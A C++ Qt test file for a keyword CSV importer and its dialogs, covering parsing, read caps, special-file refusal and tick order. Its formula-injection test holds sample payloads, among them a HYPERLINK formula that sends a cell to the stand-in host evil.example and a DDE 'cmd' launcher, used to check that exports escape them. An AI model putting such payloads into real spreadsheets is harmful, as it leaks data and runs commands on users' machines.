/*
 * Checks how keywords get out of a CSV file and into a dialog's result. The reader, fed from
 * bytes, a file or a device, answers with sorted keywords or an error key, and some tests also
 * limit how much it may read before it gives up. The two dialogs then let the user tick keywords
 * from a file or from another country, and return the ticks in the order they were made. The
 * dialog tests share m_tracked, which the service set up in init() looks up at each call, so a
 * test can replace it before opening a dialog.
 */
#include "dialog_test_kit.h"
#include "resources/widgets/shared/motion.h"
#include "system/extensions/itunes_countries.h"

#include "resources/widgets/dialogs/import_csv_dialog.h"
#include "resources/widgets/dialogs/import_csv_view.h"
#include "resources/widgets/dialogs/keyword_csv_import.h"
#include "resources/widgets/dialogs/transfer_keywords_dialog.h"
#include "resources/widgets/dialogs/transfer_keywords_view.h"
#include "services/export/csv_writer.h"
#include "support/await.h"

#include <QLabel>
#include <QTemporaryDir>

#include <functional>

#include <sys/stat.h>

using namespace dialogtest;

Q_DECLARE_METATYPE(std::optional<QStringList>)
Q_DECLARE_METATYPE(KeywordCsvImport::Rule)

namespace {

using Rule = KeywordCsvImport::Rule;

// A file that is made as it is read: a head, then the lines the generator gives for 0, 1, 2...
// for as long as anyone reads. It counts the bytes it handed out.
class EndlessFile : public QIODevice {
public:
    // Unbuffered keeps QIODevice from reading ahead into a buffer of its own, so `given` grows
    // only by what the reader asked for.
    EndlessFile(QByteArray head, std::function<QByteArray(qint64)> line) : m_pending(std::move(head)), m_line(std::move(line))
    {
        open(QIODevice::ReadOnly | QIODevice::Unbuffered);
    }
    // Sequential, so there is no file size to look at beforehand: the reader can apply the size
    // cap only by counting what it reads.
    bool isSequential() const override { return true; }
    qint64 given = 0;

protected:
    // Always fills the whole request and never reports an end, so only the reader's own limits can
    // end a test. The generator has to return at least one byte in the long run, or the loop would
    // not finish. What is left of the last line stays in m_pending for the next read.
    qint64 readData(char *data, qint64 maxSize) override
    {
        while (m_pending.size() < maxSize) m_pending += m_line(m_next++);
        std::copy_n(m_pending.constData(), maxSize, data);
        m_pending.remove(0, maxSize);
        given += maxSize;
        return maxSize;
    }
    qint64 writeData(const char *, qint64) override { return -1; }

private:
    QByteArray m_pending;
    std::function<QByteArray(qint64)> m_line;
    qint64 m_next = 0;
};

} // namespace

class TestImportCsv : public QObject {
    Q_OBJECT
private:
    std::unique_ptr<QWidget> m_window;
    QTemporaryDir m_dir;
    QHash<QString, QStringList> m_tracked;

    // Replaces a file of the same name, since WriteOnly truncates and the tests share one
    // directory. The QFile closes on return, which flushes the bytes before anyone opens the path.
    QString write(const QString &name, const QByteArray &bytes)
    {
        const QString path = m_dir.filePath(name);
        QFile file(path);
        file.open(QIODevice::WriteOnly);
        file.write(bytes);
        return path;
    }

private slots:
    void initTestCase()
    {
        Q_INIT_RESOURCE(assets);
        useEnglish();
        Motion::setStill(true);
        QVERIFY(m_dir.isValid());
    }
    void init()
    {
        m_tracked = {{"us", {"photo editor", "notes"}}, {"de", {"notes"}}};
        DialogServices s = emptyServices();
        // Captures `this` and not a copy of the lists, so a later change to m_tracked counts. A
        // country without an entry gives an empty list.
        s.keywordsForApplication = [this](QString, QString country) { return m_tracked.value(country); };
        DialogServices::setCurrent(s);
        m_window = std::make_unique<QWidget>();
        m_window->resize(1200, 800);
        m_window->show();
        QVERIFY(QTest::qWaitForWindowExposed(m_window.get()));
    }
    void cleanup() { m_window.reset(); }

    void readsTheKeywordColumn_data()
    {
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<QStringList>("keywords");
        QTest::addColumn<QString>("error");
        // Header and keywords are trimmed and folded to lower case, so both spellings become one
        // "photo editor". The blank third cell is skipped.
        QTest::newRow("header case, trailing blank, repeats")
            << QByteArray("Name,KEYWORD \nx,Photo Editor\ny,photo editor\nz,\n") << QStringList{"photo editor"} << "";
        QTest::newRow("bom and cr lf") << QByteArray("\xEF\xBB\xBFkeyword\r\nb\r\na\r\n") << QStringList{"a", "b"} << "";
        QTest::newRow("lone cr") << QByteArray("keyword\rb\ra") << QStringList{"a", "b"} << "";
        // Cells are not taken as numbers: 1.50 keeps its zero, and 007 is the same text with and
        // without quotes, so six lines give five keywords in sorted order.
        QTest::newRow("numbers stay text") << QByteArray("keyword\n007\n\"007\"\n1.50\n1e3\n0x10\n-0\n")
                                           << QStringList{"-0", "007", "0x10", "1.50", "1e3"} << "";
        // The zero byte is added on its own because a QByteArray made from a C string ends at the
        // first one. Control characters, the direction override and the zero-width space are
        // removed; the zero-width non-joiner between k and the Arabic letter stays.
        QTest::newRow("controls and bidi removed")
            << (QByteArray("keyword\nfoo") + '\0' + QByteArray("bar\n\abell\nabc\xE2\x80\xAEtxt\n\xE2\x80\x8Bzw\nk\xE2\x80\x8C\xD8\xB4\n"))
            << QStringList{"abctxt", "bell", "foobar", "k\u200C\u0634", "zw"} << "";
        QTest::newRow("longest keyword") << (QByteArray("keyword\n") + QByteArray(KeywordCsvImport::kMaxKeywordChars, 'a'))
                                         << QStringList{QString(KeywordCsvImport::kMaxKeywordChars, 'a')} << "";
        // One character too many refuses the whole file: the valid "ok" before it is not returned
        // either.
        QTest::newRow("keyword too long") << (QByteArray("keyword\nok\n") + QByteArray(KeywordCsvImport::kMaxKeywordChars + 1, 'a'))
                                          << QStringList{} << "import_error_keyword_too_long";
        // Each number is written with k and with K, which fold to one keyword, so the file has
        // twice as many lines as keywords and still fits the cap. One further keyword tips it
        // over. The row leaves its expected list empty because the test compares only the size for
        // this tag.
        QByteArray most("keyword\n");
        for (int i = 0; i < KeywordCsvImport::kMaxKeywords; ++i) most += "k" + QByteArray::number(i) + "\nK" + QByteArray::number(i) + "\n";
        QTest::newRow("most keywords, repeats not counted") << most << QStringList{} << "";
        QTest::newRow("too many keywords") << (most + "one more\n") << QStringList{} << "import_error_too_many_keywords";
        QTest::newRow("quoted comma and line") << QByteArray("keyword,n\n\"a, b\",1\n\"c\nd\",2\n")
                                               << QStringList{"a, b", "c d"} << "";
        QTest::newRow("keywords header") << QByteArray("Keywords\nx\n") << QStringList{}
                                         << "import_error_no_keyword_column";
        QTest::newRow("empty file") << QByteArray() << QStringList{} << "import_error_empty";
        QTest::newRow("no keyword cells") << QByteArray("keyword,n\n,1\n  ,2\n") << QStringList{}
                                          << "import_error_no_keywords";
        QTest::newRow("latin-1 bytes") << QByteArray("keyword\ncaf\xE9\n") << QStringList{}
                                       << "import_error_invalid_format";
    }
    void readsTheKeywordColumn()
    {
        QFETCH(QByteArray, bytes);
        QFETCH(QStringList, keywords);
        QFETCH(QString, error);
        const KeywordCsvImport::Outcome outcome = KeywordCsvImport::fromBytes(bytes, Rule::keywordColumn);
        QCOMPARE(outcome.errorKey, error);
        if (QByteArray(QTest::currentDataTag()).startsWith("most keywords")) {
            QCOMPARE(outcome.keywords.size(), KeywordCsvImport::kMaxKeywords);
        } else {
            QCOMPARE(outcome.keywords, keywords);
        }
    }

    // Cells a spreadsheet would run as formulas are written with a leading apostrophe, numbers
    // stay numbers, and the import reads the keywords back as they were.
    void formulaCellsRoundTrip_data()
    {
        // The keywords are in lower case because reading folds them: a capital letter would not
        // come back as written.
        QTest::addColumn<QString>("keyword");
        QTest::addColumn<QString>("written");
        QTest::newRow("=") << QString("=hyperlink(\"http://evil.example/?\"&a1,\"click\")")
                           << QString("\"'=hyperlink(\"\"http://evil.example/?\"\"&a1,\"\"click\"\")\"");
        QTest::newRow("+") << "+cmd|' /c calc'!a0" << "'+cmd|' /c calc'!a0";
        QTest::newRow("- with more") << "-2+3+cmd" << "'-2+3+cmd";
        QTest::newRow("@") << "@sum(1+1)*cmd" << "'@sum(1+1)*cmd";
        // A cell that is a number as a whole is left alone despite its sign. "-2+3+cmd" above is
        // not one, so it gets the apostrophe.
        QTest::newRow("negative number") << "-3" << "-3";
        QTest::newRow("signed decimal") << "+1.5" << "+1.5";
        // An apostrophe that already stands before a formula gets a second one, so that reading,
        // which takes one off, gives back '=x. Before plain text none is added and none is taken
        // off.
        QTest::newRow("apostrophe of its own") << "'=x" << "''=x";
        QTest::newRow("apostrophe before text") << "'quoted" << "'quoted";
        QTest::newRow("plain") << "photo editor" << "photo editor";
    }
    void formulaCellsRoundTrip()
    {
        QFETCH(QString, keyword);
        QFETCH(QString, written);
        CsvWriter writer;
        writer.addRecord({"Keyword", "Change"});
        writer.addRecord({keyword, "-4"});
        QCOMPARE(writer.text(), "Keyword,Change\r\n" + written + ",-4");
        QCOMPARE(CsvWriter::encodeField("\t=1+1"), QString("'\t=1+1"));
        const KeywordCsvImport::Outcome read = KeywordCsvImport::fromBytes(writer.text().toUtf8(), Rule::keywordColumn);
        QCOMPARE(read.errorKey, QString());
        QCOMPARE(read.keywords, QStringList{keyword});
    }

    // A pipe or a device named like a CSV file is refused at once, without blocking on it or
    // reading without end; the refusal names the limits where there are any.
    void specialFilesAreRefused()
    {
        const QString fifo = m_dir.filePath("pipe.csv");
        // Opening a pipe for reading normally blocks until somebody opens it for writing, which
        // nobody does here, so a reader that simply opened the path would hang the test.
        QCOMPARE(::mkfifo(QFile::encodeName(fifo).constData(), 0600), 0);
        QCOMPARE(KeywordCsvImport::fromFile(fifo, Rule::firstColumn).errorKey, QString("import_error_invalid_format"));
        const QString zero = m_dir.filePath("zero.csv");
        QVERIFY(QFile::link(QStringLiteral("/dev/zero"), zero));
        QCOMPARE(KeywordCsvImport::fromFile(zero, Rule::keywordColumn).errorKey, QString("import_error_invalid_format"));
        QVERIFY(KeywordCsvImport::errorText("import_error_too_many_keywords").contains("10,000"));
    }

    // A file over the size cap is refused by its size, unread (a sparse file of zero bytes would
    // otherwise read as text), with the limit named.
    void aFileOverTheCapIsRefusedUnread()
    {
        const QString path = m_dir.filePath("huge.csv");
        QFile file(path);
        QVERIFY(file.open(QIODevice::WriteOnly));
        QVERIFY(file.resize(KeywordCsvImport::kMaxFileBytes + 1));
        file.close();
        QCOMPARE(KeywordCsvImport::fromFile(path, Rule::keywordColumn).errorKey, QString("import_error_file_too_large"));
        QCOMPARE(KeywordCsvImport::errorText("import_error_file_too_large"), QString("The file is larger than 20 MB."));
    }

    // Reading ends where the outcome is known, not at the end of the file: a file with a keyword
    // past the cap and bytes that are not UTF-8 near its end is refused for the keywords.
    void theKeywordCapEndsTheReadingOfAFile()
    {
        QByteArray bytes("keyword\n");
        // Runs up to and including kMaxKeywords, which makes one distinct keyword more than the
        // cap allows.
        for (qsizetype i = 0; i <= KeywordCsvImport::kMaxKeywords; ++i) bytes += "keyword " + QByteArray::number(i) + "\n";
        for (int i = 0; i < 100000; ++i) bytes += "more " + QByteArray::number(i) + "\n";
        // If the whole file were decoded before the keywords were counted, these bytes would turn
        // the error into import_error_invalid_format.
        bytes += "\xff\xfe\n";
        const QString path = write("many.csv", bytes);
        QCOMPARE(KeywordCsvImport::fromFile(path, Rule::keywordColumn).errorKey, QString("import_error_too_many_keywords"));
    }

    // Whatever a file goes on to hold, the reading stops at the first sign of its outcome, with
    // the bytes read (and so the memory taken) bounded by the caps.
    void readingStopsAtTheCaps_data()
    {
        QTest::addColumn<Rule>("rule");
        QTest::addColumn<QByteArray>("head");
        QTest::addColumn<QByteArray>("line");  // "%1" is the line's number
        QTest::addColumn<QString>("error");
        QTest::addColumn<qint64>("mostBytes");
        const qint64 chunk = KeywordCsvImport::kReadChunkBytes;
        // Allows 16 bytes a line, where the longest needed, "k10000,x" with its line end, takes 9.
        // The extra chunk is there because the reader takes in a whole piece before it can notice
        // the cap.
        const qint64 distinct = KeywordCsvImport::kMaxKeywords * 16 + chunk;
        QTest::newRow("distinct keywords") << Rule::keywordColumn << QByteArray("keyword\n") << QByteArray("k%1\n")
                                           << "import_error_too_many_keywords" << distinct;
        QTest::newRow("distinct first cells") << Rule::firstColumn << QByteArray("h,n\n") << QByteArray("k%1,x\n")
                                              << "import_error_too_many_keywords" << distinct;
        QTest::newRow("no keyword column") << Rule::keywordColumn << QByteArray("name,notes\n") << QByteArray("x%1\n")
                                           << "import_error_no_keyword_column" << chunk;
        // The quote is never closed, so the commas don't end the cell and it grows until the cell
        // cap stops it. The text is ASCII, so characters and bytes count alike.
        QTest::newRow("endless cell") << Rule::keywordColumn << QByteArray("keyword\n\"") << QByteArray("a, ")
                                      << "import_error_keyword_too_long" << KeywordCsvImport::kMaxCellChars + chunk;
        QTest::newRow("endless first cell") << Rule::firstColumn << QByteArray("h\n") << QByteArray("a")
                                            << "import_error_keyword_too_long" << KeywordCsvImport::kMaxCellChars + chunk;
        // Repeats make up a single keyword, so the keyword cap is never reached and the number of
        // bytes has to end the reading.
        QTest::newRow("one keyword over and over") << Rule::firstColumn << QByteArray("h\n") << QByteArray("same\n")
                                                   << "import_error_file_too_large" << KeywordCsvImport::kMaxFileBytes + chunk;
        QTest::newRow("not utf-8") << Rule::keywordColumn << QByteArray("keyword\nok\n\xc3") << QByteArray("(%1\n")
                                   << "import_error_invalid_format" << chunk;
    }
    void readingStopsAtTheCaps()
    {
        QFETCH(Rule, rule);
        QFETCH(QByteArray, head);
        QFETCH(QByteArray, line);
        QFETCH(QString, error);
        QFETCH(qint64, mostBytes);
        // replace() works in place, so each line starts from a fresh copy of the pattern.
        EndlessFile file(head, [line](qint64 i) { return QByteArray(line).replace("%1", QByteArray::number(i)); });
        QCOMPARE(KeywordCsvImport::fromDevice(file, rule).errorKey, error);
        QVERIFY2(file.given <= mostBytes, QByteArray::number(file.given));
    }

    // The file is read in pieces of kReadChunkBytes: a character cut by a piece's end reads as
    // it would whole.
    void charactersAcrossPiecesReadWhole()
    {
        QByteArray bytes("\xEF\xBB\xBFKeyword\r\n");
        QStringList across;
        // A keyword line whose last character starts one byte before the end of piece `n`.
        auto lineAcross = [&](qint64 n, const char *character) {
            // The offset of the last byte in piece `n`, counted from the start of the data with
            // the byte order mark included.
            const qint64 at = n * KeywordCsvImport::kReadChunkBytes - 1;
            while (bytes.size() < at - 40) bytes += "pad\r\n";
            // The k and the x's fill the gap up to `at`: when 40 bytes are missing, that is one k
            // and 39 x's. The character then starts exactly at `at` and has its other bytes in the
            // next piece. Bytes are only appended, so `n` has to rise from call to call.
            const QByteArray keyword = "k" + QByteArray(at - bytes.size() - 1, 'x') + character;
            bytes += keyword + "\r\n";
            across << QString::fromUtf8(keyword);
        };
        lineAcross(1, "\xC3\xA9");          // é
        lineAcross(2, "\xE2\x82\xAC");      // €
        lineAcross(3, "\xF0\x9F\x93\xB8");  // 📸
        // The header suits both rules, as the keyword column is also the first. The check is
        // contains() because the padding adds the keyword "pad".
        for (const auto rule : {Rule::keywordColumn, Rule::firstColumn}) {
            const KeywordCsvImport::Outcome outcome = KeywordCsvImport::fromBytes(bytes, rule);
            QCOMPARE(outcome.errorKey, QString());
            for (const QString &keyword : across) QVERIFY2(outcome.keywords.contains(keyword), qPrintable(keyword));
        }
        // A file that ends inside a character is not UTF-8.
        QCOMPARE(KeywordCsvImport::fromBytes("keyword\nab\xC3", Rule::keywordColumn).errorKey,
                 QString("import_error_invalid_format"));
    }

    void loadsPreselectsAndReturnsTheTicks()
    {
        auto task = ImportCsvDialog::show(m_window.get(), "app-1", "us", 240);
        auto *dialog = findDialog<ImportCsvDialog>(m_window.get());
        QVERIFY(dialog);
        ImportCsvView *view = dialog->view();
        // Only the first dropped file counts, and its name must end in ".csv" exactly.
        view->dropPaths({write("report.CSV", "keyword\na\n"), write("b.csv", "keyword\nb\n")});
        QVERIFY(view->errorText().has_value());
        QVERIFY(view->keywords().isEmpty());
        // c.csv is empty and would give an error if it were read. Loading may finish later, hence
        // the waiting comparison.
        view->dropPaths({write("keywords.csv", "keyword\nnotes\nzen\nalpha\nphoto editor\n"), write("c.csv", "")});
        QTRY_COMPARE(view->keywords(), (QStringList{"alpha", "notes", "photo editor", "zen"}));
        QCOMPARE(view->fileName(), std::optional<QString>("keywords.csv"));
        // The file's keywords that "us" doesn't track yet start out ticked; init() has it track
        // the other two.
        QCOMPARE(view->selectedKeywords(), (QStringList{"alpha", "zen"}));
        auto *list = dialog->findChild<TickListView *>("keywords");
        clickRow(list, "notes"); // tracked: cannot be ticked
        clickRow(list, "alpha");
        QCOMPARE(view->selectedKeywords(), QStringList{"zen"});
        // Ticking again puts "alpha" at the end, so the dialog returns zen, alpha and not the
        // sorted order. The label counts against the two keywords that can be ticked, not the four
        // in the file.
        clickRow(list, "alpha");
        QCOMPARE(dialog->findChild<QLabel *>("selectedCount")->text(), QString("2 / 2"));
        click(dialog->findChild<QWidget *>("main"));
        QCOMPARE(testkit::await(std::move(task)), std::optional<QStringList>(QStringList{"zen", "alpha"}));
    }

    void allTrackedKeepsTheImportDisabled()
    {
        auto task = ImportCsvDialog::show(m_window.get(), "app-1", "us", 0);
        auto *dialog = findDialog<ImportCsvDialog>(m_window.get());
        // "Notes" folds to "notes", which "us" already tracks, so nothing is left to tick, not
        // even for selectAll. Awaiting loadFile() makes sure the file has been read before the
        // checks.
        testkit::await(dialog->view()->loadFile(write("tracked.csv", "keyword\nNotes\n")));
        QCOMPARE(dialog->findChild<QLabel *>("selectedCount")->text(), QString("0 / 0"));
        QVERIFY(!isEnabledButton(dialog->findChild<QWidget *>("main")));
        click(dialog->findChild<QWidget *>("selectAll"));
        QVERIFY(dialog->view()->selectedKeywords().isEmpty());
    }

    void transferCopiesTicksInOrder()
    {
        // The target "de" tracks "zen", so that keyword can't be ticked for transfer. "fr" has
        // none and serves as the empty second source.
        m_tracked = {{"us", {"notes", "zen", "alpha"}}, {"de", {"zen"}}, {"fr", {}}};
        Application::Fields fields;
        fields.id = "app-1";
        fields.countries = {"us", "de", "fr"};
        auto task = TransferKeywordsDialog::show(m_window.get(), Application(fields), "de", 240);
        auto *dialog = findDialog<TransferKeywordsDialog>(m_window.get());
        TransferKeywordsView *view = dialog->view();
        QCOMPARE(view->otherCountries(), (QStringList{"us", "fr"}));
        QVERIFY(!isEnabledButton(dialog->findChild<QWidget *>("transfer")));
        auto *source = dialog->findChild<LiquidGlassDropdown *>("source");
        // Entries follow otherCountries(): 0 is "us" and 1 is "fr".
        chooseEntry(source, 0);
        QTRY_COMPARE(view->keywords(), (QStringList{"alpha", "notes", "zen"}));
        QCOMPARE(source->label(), countryFlag("us") + " " + countryShortName("us"));
        auto *list = dialog->findChild<TickListView *>("keywords");
        clickRow(list, "notes");
        clickRow(list, "zen"); // tracked in the target
        clickRow(list, "alpha");
        QCOMPARE(view->selectedKeywords(), (QStringList{"notes", "alpha"}));
        chooseEntry(source, 1);
        QTRY_VERIFY(view->selectedKeywords().isEmpty()); // another source empties the selection
        chooseEntry(source, 0);
        // The rows of "us" have to be back before selectAll is clicked, or there would be nothing
        // to tick. It ticks alpha and notes; taking alpha off and on again gives notes, alpha.
        QTRY_COMPARE(view->keywords().size(), 3);
        click(dialog->findChild<QWidget *>("selectAll"));
        clickRow(list, "alpha");
        clickRow(list, "alpha");
        click(dialog->findChild<QWidget *>("transfer"));
        QCOMPARE(testkit::await(std::move(task)), std::optional<QStringList>(QStringList{"notes", "alpha"}));
    }

    void transferWithoutOtherCountriesShowsThePrompt()
    {
        Application::Fields fields;
        fields.id = "app-1";
        // The target is the application's only country, so no source is left to choose and the
        // prompt appears.
        fields.countries = {"de"};
        auto task = TransferKeywordsDialog::show(m_window.get(), Application(fields), "de", 0);
        auto *dialog = findDialog<TransferKeywordsDialog>(m_window.get());
        QVERIFY(dialog->findChild<QLabel *>("prompt")->isVisible());
        QVERIFY(dialog->view()->otherCountries().isEmpty());
        click(dialog->findChild<QWidget *>("cancel"));
        QCOMPARE(testkit::await(std::move(task)), std::optional<QStringList>());
    }
};

QTEST_MAIN(TestImportCsv)
#include "tst_import_csv.moc"
